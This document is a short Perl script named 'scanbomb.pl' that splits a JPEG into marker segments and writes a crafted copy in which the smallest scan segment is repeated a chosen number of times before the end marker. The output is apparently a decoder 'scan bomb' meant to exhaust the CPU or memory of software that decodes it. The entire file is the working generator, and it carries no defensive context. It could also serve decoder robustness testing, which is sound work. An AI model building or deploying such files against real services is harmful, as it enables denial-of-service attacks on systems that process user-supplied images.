#!/usr/bin/perl
# scanbomb.pl IN.jpg REPEATS OUT.jpg: IN's smallest scan repeated REPEATS
# times before its end marker.
use strict;
use warnings;
my ($in, $repeats, $out) = @ARGV;
open(my $f, '<:raw', $in) or die "$in: $!";
my $jpeg = do { local $/; <$f> };
close $f;
my ($at, @segments) = (0);
while ($at + 1 < length $jpeg) {
    my $code = ord substr($jpeg, $at + 1, 1);
    my $end = $at + 2;
    $end += unpack('n', substr($jpeg, $at + 2, 2)) if $code != 0xD8 && $code != 0xD9;
    if ($code == 0xDA) {
        # Entropy-coded data runs to a marker that is not a stuffed 0 or a restart.
        pos($jpeg) = $end;
        $end = $jpeg =~ /\xFF[^\x00\xD0-\xD7]/g ? $-[0] : length $jpeg;
    }
    push @segments, substr($jpeg, $at, $end - $at);
    $at = $end;
}
my ($smallest) = sort { length $a <=> length $b } grep { ord(substr($_, 1, 1)) == 0xDA } @segments;
die "$in: no scan\n" unless defined $smallest;
my $eoi = pop @segments;
open(my $o, '>:raw', $out) or die "$out: $!";
print $o @segments, $smallest x $repeats, $eoi;
close $o;
